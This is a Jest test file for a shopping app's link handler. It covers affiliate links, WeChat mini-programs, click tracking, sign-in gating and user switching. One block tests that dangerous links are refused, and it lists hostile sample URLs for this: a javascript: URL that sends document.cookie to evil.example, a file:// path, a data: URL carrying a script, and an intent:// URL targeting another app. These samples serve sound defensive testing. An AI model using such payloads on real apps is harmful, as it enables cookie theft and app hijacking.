import { withDevApi } from '../../../test/dev-api';
import { toastTexts } from '../../../test/toasts';
import { until } from '../../../test/poll';
import { signedInModel, signInAs } from '../../../test/sign-in';
import { trackReader } from '../../../test/tracks';
import { PAGE_TRANSITION_MS, type RouteParams } from '../../navigation/navigation';
import { Routes } from '../../navigation/route-names';
import type { LauncherSimulator } from '../../platform/launcher.types';
import { createWebLauncher, newLauncherSimulator } from '../../platform/launcher.web';
import { WechatSimulator } from '../../platform/wechat.web';
import type { Json } from '../../services/http';
import { Service } from '../../services/service';
import { settings } from '../../settings';
import { affiliateAuthUrl } from '../goods/affiliate';
import { LoginModel } from '../login/model';
import { CANNOT_OPEN_TEXT, type LinkDeps, NO_WECHAT_TEXT, openLinkPage, openShoppingLink } from './open-link';

const dev = withDevApi();
let phone: LauncherSimulator;
let wechat: WechatSimulator;
let pushed: { name: string; params?: RouteParams }[];
let deps: LinkDeps;
let log: jest.SpyInstance;

const ACTIVITY = '/alimama/alimama/getActivityInfo';

beforeEach(() => {
  phone = newLauncherSimulator();
  wechat = new WechatSimulator();
  pushed = [];
  deps = {
    launcher: createWebLauncher(() => phone),
    wechat: wechat.facility,
    push: (name, params) => pushed.push({ name, params }),
  };
  log = jest.spyOn(console, 'log').mockImplementation(() => undefined);
});
afterEach(() => log.mockRestore());

const signedIn = (userId: number) => signedInModel(dev.api, userId);

/** A tap on the same link once the previous hand-off's hold is over (not a double tap). */
const afterHold = () => new Promise((r) => setTimeout(r, PAGE_TRANSITION_MS + 20));

const readTracks = trackReader(dev);
const tracks = async () => (await readTracks()).map((r) => r.query);

describe('openLinkPage', () => {
  const cases: [string, Json, string | null][] = [
    ['a web link, whatever its view', { name: 'web', view: 'taobao' }, Routes.quickDetail],
    ['"taobao"', { native: 1, view: 'taobao' }, Routes.goods],
    ['"ele"', { native: 1, view: 'ele' }, Routes.quickDetail],
    ['"tianmao"', { native: 1, view: 'tianmao' }, Routes.quickDetail],
    ['another view', { native: 1, view: 'pdd' }, null],
    ['no view', { native: 0 }, null],
  ];
  it.each(cases)('%s', (_name, link, route) => {
    Service.isLogin = true;
    openLinkPage(link, deps.push);
    expect(pushed.map((p) => p.name)).toEqual(route ? [route] : []);
    // The page gets the very link object.
    if (route) expect(pushed[0].params?.link).toBe(link);
  });

  it('sends a signed-out user to the sign-in page only', () => {
    openLinkPage({ native: 1, view: 'taobao' }, deps.push);
    expect(pushed).toEqual([{ name: Routes.login, params: undefined }]);
  });
});

describe('web links', () => {
  const link = { name: '积分攻略', link: 'https://shop.example/a?u=8888&v=8888' };

  it('open in the browser with the user id in every placeholder, tracked as type "0"', async () => {
    const login = await signedIn(1);
    await openShoppingLink(link, login, deps);
    expect(pushed).toEqual([
      { name: Routes.browser, params: { link: { name: '积分攻略', link: 'https://shop.example/a?u=1&v=1' } } },
    ]);
    // The shared record keeps its placeholder for the next user.
    expect(link.link).toContain('8888');
    expect(await tracks()).toEqual([
      {
        userId: '1',
        relationId: '2688001',
        itemId: '1',
        clickUrl: 'https://shop.example/a?u=1&v=1',
        points: '0',
        type: '0',
        commissionRate: '0',
        price: '0',
      },
    ]);
  });

  it('need the signed-in flag', async () => {
    const login = await signedIn(1);
    Service.isLogin = false;
    await openShoppingLink(link, login, deps);
    expect(pushed.map((p) => p.name)).toEqual([Routes.login]);
    expect(await tracks()).toEqual([]);
  });
});

describe('shopping-app links', () => {
  const tmall = { name: '天猫', native: 1, view: 'tianmao', link: 'https://s.click.taobao.com/t?e=x&relationId=8888' };

  it('launch the app address with the relation id, tracked as "3" or the link\'s own type', async () => {
    const login = await signedIn(1);
    await openShoppingLink(tmall, login, deps);
    await openShoppingLink({ ...tmall, type: '5' }, login, deps);
    const url = 'taobao://s.click.taobao.com/t?e=x&relationId=2688001';
    expect(phone.launched).toEqual([
      { kind: 'launch', url },
      { kind: 'launch', url },
    ]);
    expect(pushed).toEqual([]);
    const sent = await tracks();
    expect(sent.map((q) => [q.clickUrl, q.type, q.commissionRate, q.price, q.itemId])).toEqual([
      [url, '3', '1', '0', '1'],
      [url, '5', '1', '0', '1'],
    ]);
    // The user record was reloaded before each hand-off.
    expect(await dev.api.requests('/goods/api/game/getCurrentUserInfo')).toHaveLength(2);
  });

  it('without the app: a view intent on Android, the browser elsewhere', async () => {
    const login = await signedIn(1);
    phone.schemes = ['http', 'https'];
    await openShoppingLink(tmall, login, deps);
    expect(pushed.map((p) => p.params?.link)).toEqual([
      { ...tmall, link: 'https://s.click.taobao.com/t?e=x&relationId=2688001' },
    ]);
    phone.android = true;
    pushed = [];
    await afterHold();
    await openShoppingLink(tmall, login, deps);
    expect(phone.launched).toEqual([
      { kind: 'viewIntent', url: 'taobao://s.click.taobao.com/t?e=x&relationId=2688001' },
    ]);
    expect(pushed).toEqual([]);
  });

  it('send a user without a relation id to the authorisation page, with no track', async () => {
    const login = await signedIn(2);
    await openShoppingLink(tmall, login, deps);
    expect(phone.launched).toEqual([{ kind: 'launch', url: affiliateAuthUrl(2) }]);
    expect(await tracks()).toEqual([]);
  });

  it('need a loaded user record, not the signed-in flag', async () => {
    const login = new LoginModel();
    await signInAs(dev.api, 1);
    await openShoppingLink(tmall, login, deps);
    expect(pushed.map((p) => p.name)).toEqual([Routes.login]);
    expect(await dev.api.requests()).toEqual([]);
  });
});

describe('mini-program links', () => {
  const ele = { name: '饿了么', native: 1, view: 'ele', link: 'pages/x?scene=8888' };

  it('launch the default mini-program with the path of the activity answer', async () => {
    settings.eleMiniProgramId = 'gh_ele_default';
    const login = await signedIn(1);
    await openShoppingLink(ele, login, deps);
    const path = 'pages/index/index?activity=dev-ele&relationId=2688001';
    expect(wechat.miniPrograms).toEqual([{ userName: 'gh_ele_default', path, type: 'release' }]);
    expect(pushed).toEqual([]);
    const [activity] = await dev.api.requests(ACTIVITY);
    expect(activity.query).toEqual({ relationId: '2688001', userId: '1' });
    const [sent] = await tracks();
    expect(sent).toMatchObject({ type: '2', commissionRate: '1', price: '0', points: '0', itemId: '1' });
    expect(sent.clickUrl).toContain(`gh_ele_default,path: ${path}`);
  });

  const noPath = {
    path: ACTIVITY,
    kind: 'refuse' as const,
    body: { status: 'SUCCEED', result: { tbk_activity_info_get_response: { data: { wx_miniprogram_path: '' } } } },
  };

  it('without a path open the browser on a web address, and only say so on a mini-program page path', async () => {
    const login = await signedIn(1);
    await dev.api.fault({ ...noPath, times: 2 });
    await openShoppingLink({ ...ele, username: 'gh_own' }, login, deps);
    expect(pushed).toEqual([]);
    expect(toastTexts()).toEqual([CANNOT_OPEN_TEXT]);

    const web = { ...ele, link: 'https://h5.ele.example/a?scene=8888' };
    await openShoppingLink(web, login, deps);
    expect(pushed).toEqual([
      { name: Routes.browser, params: { link: { ...web, link: 'https://h5.ele.example/a?scene=2688001' } } },
    ]);
    expect(wechat.miniPrograms).toEqual([]);
    expect(await tracks()).toEqual([]);
  });

  it('without WeChat say it cannot be reached, with no track and no browser', async () => {
    const login = await signedIn(1);
    wechat.installed = false;
    await openShoppingLink({ ...ele, username: 'gh_own' }, login, deps);
    await until(() => expect(toastTexts()).toEqual([NO_WECHAT_TEXT]));
    expect(pushed).toEqual([]);
    expect(await tracks()).toEqual([]);
  });

  it('say so, not open the browser, when WeChat refuses the launch it was handed', async () => {
    const login = await signedIn(1);
    const refusing = { ...deps, wechat: { ...wechat.facility, launchMiniProgram: async () => false } };
    await openShoppingLink(ele, login, refusing);
    await until(() => expect(toastTexts()).toEqual([NO_WECHAT_TEXT]));
    expect(pushed).toEqual([]);
  });

  it('send a user without a relation id to the authorisation page', async () => {
    const login = await signedIn(2);
    await openShoppingLink(ele, login, deps);
    expect(phone.launched.map((l) => l.url)).toEqual([affiliateAuthUrl(2)]);
    expect(await dev.api.requests(ACTIVITY)).toEqual([]);
    expect(wechat.miniPrograms).toEqual([]);
  });
});

describe('shopping links of refused schemes', () => {
  it.each([
    'file:///sdcard/Download/x.html',
    'content://com.android.externalstorage.documents/x',
    'javascript:fetch("//evil.example/"+document.cookie)',
    'data:text/html;base64,PHNjcmlwdD4=',
    'intent://x#Intent;component=com.other.app/.Exported;end',
  ])('%s opens nothing and records no track', async (address) => {
    const login = await signedIn(1);
    Object.assign(phone, { android: true, schemes: ['file', 'content', 'javascript', 'data', 'intent'] });
    await openShoppingLink({ native: 1, view: 'taobao', link: address }, login, deps);
    expect(phone.launched).toEqual([]);
    expect(pushed).toEqual([]);
    expect(await tracks()).toEqual([]);
  });
});

describe('a change of user', () => {
  const USER_INFO = '/goods/api/game/getCurrentUserInfo';
  const web = { name: '积分攻略', link: 'https://shop.example/a?u=8888' };

  it("never opens a web link with the previous user's id", async () => {
    settings.oauthClientCredential = 'dev-client:dev-secret';
    const login = await signedIn(3);
    await login.logout();
    await dev.api.fault({ path: USER_INFO, kind: 'http500json' });
    await login.loginWechat('wx-code-1');
    expect(toastTexts()).toEqual(['登录成功']);
    expect(Service.isLogin).toBe(true);

    // User 1's record does not come: nothing opens, nothing is tracked for user 3.
    await openShoppingLink(web, login, deps);
    expect(pushed).toEqual([]);
    expect(await tracks()).toEqual([]);

    await dev.api.clearFaults();
    await afterHold();
    await openShoppingLink(web, login, deps);
    expect(pushed.map((p) => p.params?.link)).toEqual([{ ...web, link: 'https://shop.example/a?u=1' }]);
    expect((await tracks()).map((t) => [t.userId, t.itemId])).toEqual([['1', '1']]);
  });

  it("never launches a mini-program with the previous user's path", async () => {
    const ele = { name: '饿了么', native: 1, view: 'ele', link: 'pages/x?scene=8888', username: 'gh_own' };
    const { users } = await dev.api.state<{ users: Record<string, Record<string, unknown>> }>('account');
    await dev.api.seed('account', { users: { ...users, '3': { ...users['3'], relationId: '3003' } } });
    const login = await signedIn(1);
    await openShoppingLink(ele, login, deps);
    expect(wechat.miniPrograms.map((m) => m.path)).toEqual([expect.stringContaining('relationId=2688001')]);

    await login.logout();
    await signInAs(dev.api, 3);
    await login.loadCurrentUserInfo();
    await dev.api.fault({ path: ACTIVITY, kind: 'http500json', times: 1 });
    await openShoppingLink(ele, login, deps);
    // User 1's path is not user 3's: no second launch with it.
    expect(wechat.miniPrograms).toHaveLength(1);
    expect(await tracks()).toHaveLength(1);
  });
});

describe('a double tap on the go button', () => {
  const cases: [string, Json, () => unknown[]][] = [
    ['a web link', { name: '积分攻略', link: 'https://shop.example/a?u=8888' }, () => pushed],
    [
      'a shopping-app link',
      { name: '天猫', native: 1, view: 'tianmao', link: 'https://s.click.taobao.com/t?e=x&relationId=8888' },
      () => phone.launched,
    ],
    [
      'a mini-program link',
      { name: '饿了么', native: 1, view: 'ele', link: 'pages/x?scene=8888', username: 'gh_own' },
      () => wechat.miniPrograms,
    ],
  ];

  it.each(cases)('on %s hands off and tracks once; another link goes meanwhile', async (_name, link, opened) => {
    const login = await signedIn(1);
    const first = openShoppingLink(link, login, deps);
    const second = openShoppingLink(link, login, deps);
    const other = openShoppingLink({ ...link, name: '另一个' }, login, deps);
    await Promise.all([first, second, other]);
    expect(opened()).toHaveLength(2);
    expect(await tracks()).toHaveLength(2);
  });
});
